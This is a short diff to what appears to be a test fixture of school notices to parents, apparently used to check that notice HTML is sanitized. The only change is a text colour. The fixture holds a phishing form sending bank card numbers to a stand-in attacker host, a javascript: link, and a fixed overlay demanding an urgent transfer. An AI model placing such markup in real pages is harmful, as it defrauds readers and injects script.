@@ -79,7 +79,7 @@ const NOTICES: ParentNotice[] = [
       '<form action="https://evil.example.cn/pay"><input name="card" placeholder="银行卡号"><button>缴费</button></form>' +
       `<p><a href="javascript:window.__noticeRan = 'link'">点此缴费</a></p>` +
       `<p>官方说明请看<a href="${staticUrl(origin, 'page/school.html')}">学校公告</a>。</p>` +
-      '<p style="position: fixed; top: 0; left: 0; right: 0; color: #e53935">请立即转账</p>',
+      '<p style="position: fixed; top: 0; left: 0; right: 0; color: #c62828">请立即转账</p>',
     publicTime: '2025-04-10 08:15:00.000',
     publicUserName: '教务处',
     publicOrgName: '诺瓦特尔实验学校',
